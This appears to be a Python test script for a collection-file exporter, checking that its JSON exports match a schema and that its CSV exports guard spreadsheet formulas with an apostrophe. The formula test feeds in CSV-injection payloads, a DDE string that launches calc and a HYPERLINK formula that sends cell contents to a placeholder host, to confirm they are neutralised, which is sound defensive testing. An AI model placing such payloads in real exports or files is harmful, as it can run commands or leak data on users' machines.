#!/usr/bin/env python3
"""The exports of tirlou-dump read by independent tools: every JSON export
validates against docs/export.schema.json, and every CSV export reads in
Python's csv module as one row per entry read, each of the header's width,
agreeing with the JSON, with no cell that a spreadsheet would run. A
collection written here, whose texts begin with what starts a formula, shows
the CSV's guard and the JSON untouched.

usage: exportation.py DUMP SCHEMA SAMPLE CORPUS_DIR
"""
import csv
import io
import json
import pathlib
import re
import struct
import subprocess
import sys
import tempfile

import jsonschema

# The CSV's text columns that hold a text of the file, and where the JSON of
# an entry keeps the same text.
TEXTES = {
    "NomFichier": lambda j: j["NomFichier"],
    "DateFiche": lambda j: j["DateFiche"]["valeur"] if j["DateFiche"]["type"] == 8 else None,
    "Titre": lambda j: j["IndexTitre"]["texte"],
    "Intitule": lambda j: j["Intitule"],
    "Paroles": lambda j: j["Paroles"],
    "Complement": lambda j: j["Complement"],
    "NomOriginal": lambda j: j["Credits"]["NomOriginal"],
    "Origine": lambda j: j["Credits"]["Origine"],
    "Interpretes": lambda j: j["Auteurs"]["Interpretes"],
    "Parolier": lambda j: j["Auteurs"]["Parolier"],
    "Compositeur": lambda j: j["Auteurs"]["Compositeur"],
    "Editeur": lambda j: j["Auteurs"]["Editeur"],
}
# What starts a formula in a spreadsheet, and the guard's apostrophe before it.
FORMULE = "=+-@\t\r"
GARDE = re.compile(r"'+[=+\-@\t\r]")


def sans_garde(cellule):
    """The text of a cell, the guard's apostrophe taken off."""
    return cellule[1:] if GARDE.match(cellule) else cellule


def nombre(cellule):
    try:
        float(cellule)
        return True
    except ValueError:
        return False


def texte(octets):
    return struct.pack("<H", len(octets)) + octets


def entree(textes, titre):
    """An entry of the file format, its texts from `textes` (Windows-1252),
    the sheet's date a text, the show title number `titre`."""
    t = lambda champ: texte(textes.get(champ, b""))
    o = t("NomFichier") + struct.pack("<H", 8) + t("DateFiche") + texte(b"")
    o += bytes([0, 0, 0])  # Lettre, Genre, Etat
    o += t("Intitule") + t("Paroles") + t("Complement")
    o += bytes([1, 0]) + t("NomOriginal")  # AvecCredits, TypeEmission
    o += bytes([0, 0]) + struct.pack("<h", -2000) + bytes([1])  # Jour, Mois, Annee, NumChaine
    o += struct.pack("<HIiB", 1, 1, 0, 255)  # AutresChaines: the single 255, none
    o += t("Origine") + struct.pack("<h", -5) + bytes([0])  # NbEpisodes, Duree
    o += bytes([1]) + t("Interpretes") + t("Parolier") + t("Compositeur") + t("Editeur")
    o += bytes([0, titre, 0, 0]) + texte(b"")  # Divers2, IndexTitre, DansCollection, Volume
    o += bytes([0]) + texte(b"") + bytes([0]) + texte(b"")  # Divers4 to Divers7
    o += (struct.pack("<h", 0) + texte(b"") * 3) * 2  # Annexes
    return o


def collection(textes):
    """A collection file of one entry, and one show title, per text."""
    o = struct.pack("<hHdhh", 3, 7, 37000.0, len(textes) - 1, len(textes) - 1)
    for t in textes:
        o += texte(t) + texte(b"")
    for i, t in enumerate(textes):
        champs = dict.fromkeys(TEXTES, t)
        champs["NomFichier"] = b"cle%d" % i
        o += entree(champs, i + 1)
    return o


def exporter(dump, fichier, forme):
    p = subprocess.run([dump, str(fichier), "--export", forme], capture_output=True, check=False)
    if p.returncode != 0:
        raise AssertionError(f"{fichier}: exit {p.returncode}: {p.stderr.decode()}")
    return p.stdout, p.stderr.decode("utf-8")


def main():
    dump, schema_chemin, exemple, corpus = sys.argv[1:5]
    schema = json.loads(pathlib.Path(schema_chemin).read_text(encoding="utf-8"))
    jsonschema.Draft202012Validator.check_schema(schema)
    valideur = jsonschema.Draft202012Validator(schema)

    fichiers = [pathlib.Path(exemple)] + sorted(pathlib.Path(corpus).glob("*.wzk"))
    echecs = []
    for f in fichiers:
        sortie, erreurs = exporter(dump, f, "json")
        doc = json.loads(sortie.decode("utf-8"))
        for e in valideur.iter_errors(doc):
            echecs.append(f"{f.name}: {'/'.join(map(str, e.absolute_path))}: {e.message}")
        lecture = doc["lecture"]
        # A damaged file says on stderr where reading stopped, as the dump does.
        if lecture["complete"] == bool(erreurs):
            echecs.append(f"{f.name}: complete={lecture['complete']} but stderr {erreurs!r}")
        if not lecture["complete"] and str(lecture["octet"]) not in erreurs:
            echecs.append(f"{f.name}: stderr does not name byte {lecture['octet']}: {erreurs!r}")
        if len(doc["generiques"]) != lecture["generiquesLus"]:
            echecs.append(f"{f.name}: {len(doc['generiques'])} entries, {lecture['generiquesLus']} read")

        brut, _ = exporter(dump, f, "csv")
        lignes = list(csv.reader(io.StringIO(brut.decode("utf-8"), newline="")))
        entete, rangs = lignes[0], lignes[1:]
        if len(rangs) != len(doc["generiques"]):
            echecs.append(f"{f.name}: {len(rangs)} CSV rows for {len(doc['generiques'])} entries")
        for i, rang in enumerate(rangs):
            if len(rang) != len(entete):
                echecs.append(f"{f.name}: row {i} has {len(rang)} fields, the header {len(entete)}")
                continue
            g = dict(zip(entete, rang))
            j = doc["generiques"][i]
            for colonne, cellule in g.items():
                if cellule[:1] in FORMULE and cellule[:1] and not nombre(cellule):
                    echecs.append(f"{f.name}: row {i}: {colonne} would run: {cellule[:20]!r}")
            for colonne, dans_json in TEXTES.items():
                attendu = dans_json(j)
                if attendu is not None and sans_garde(g[colonne]) != attendu:
                    echecs.append(f"{f.name}: row {i}: {colonne} differs from the JSON")
        if f == fichiers[0] and len(rangs) != 350:
            echecs.append(f"{f.name}: {len(rangs)} rows, the sample has 350 entries")

    # Texts that a spreadsheet would run, in every text column: quoted, with
    # an apostrophe before them in the CSV, as they are in the JSON; numbers
    # bare, their minus sign first.
    gardes = [c.encode() + b"cmd|' /C calc'!A0" for c in FORMULE]
    gardes += [b"=HYPERLINK(\"http://exemple.invalid/?\"&A1,\"Clic\")", b"'=1", b"''@a"]
    libres = [b"'Allo", b"a\rb", b" =1", b"Jean-Pierre"]
    with tempfile.TemporaryDirectory() as dossier:
        chemin = pathlib.Path(dossier) / "formules.wzk"
        chemin.write_bytes(collection(gardes + libres))
        doc = json.loads(exporter(dump, chemin, "json")[0].decode("utf-8"))
        brut = exporter(dump, chemin, "csv")[0].decode("utf-8")
    lignes = list(csv.reader(io.StringIO(brut, newline="")))
    if len(lignes) != len(gardes + libres) + 1:
        echecs.append(f"formulas: {len(lignes)} CSV rows for {len(gardes + libres)} entries")
    for i, (rang, j, t) in enumerate(zip(lignes[1:], doc["generiques"], gardes + libres)):
        g = dict(zip(lignes[0], rang))
        texte_ = t.decode("cp1252")
        paroles = texte_.replace("\r\n", "\n") if j["ParolesCrlf"] else texte_
        for colonne, dans_json in TEXTES.items():
            if colonne == "NomFichier":
                continue
            attendu = paroles if colonne == "Paroles" else texte_
            if dans_json(j) != attendu:
                echecs.append(f"formulas: {t!r}: {colonne} in the JSON is {dans_json(j)!r}")
            garde = "'" + attendu if t in gardes else attendu
            if g.get(colonne) != garde:
                echecs.append(f"formulas: {t!r}: {colonne} in the CSV is {g.get(colonne)!r}")
        for colonne, valeur in (("Annee", "-2000"), ("AnneeDiffusion", "-41"), ("NbEpisodes", "-5")):
            if g.get(colonne) != valeur:
                echecs.append(f"formulas: {t!r}: {colonne} in the CSV is {g.get(colonne)!r}")
    if not re.search(r'(^|,)"\'=HYPERLINK\(""http', brut, re.M):
        echecs.append("formulas: the link is not written quoted after an apostrophe")

    # A format the tool does not know is a bad argument.
    for arguments in (["--export", "xml"], ["--export"], ["--export", "json", "csv"]):
        p = subprocess.run([dump, exemple] + arguments, capture_output=True, check=False)
        if p.returncode != 2 or p.stdout:
            echecs.append(f"{' '.join(arguments)}: exit {p.returncode}, {len(p.stdout)} bytes out")

    # An export that cannot be written (a full disk) is no success.
    if pathlib.Path("/dev/full").exists():
        with open("/dev/full", "wb") as plein:
            p = subprocess.run([dump, exemple, "--export", "json"], stdout=plein,
                               stderr=subprocess.PIPE, check=False)
        if p.returncode != 1 or "impossible d'écrire".encode() not in p.stderr:
            echecs.append(f"export to a full disk: exit {p.returncode}, {p.stderr!r}")

    for e in echecs:
        print(e)
    print(f"{len(fichiers)} collections, {len(echecs)} faults")
    return 1 if echecs else 0


if __name__ == "__main__":
    sys.exit(main())
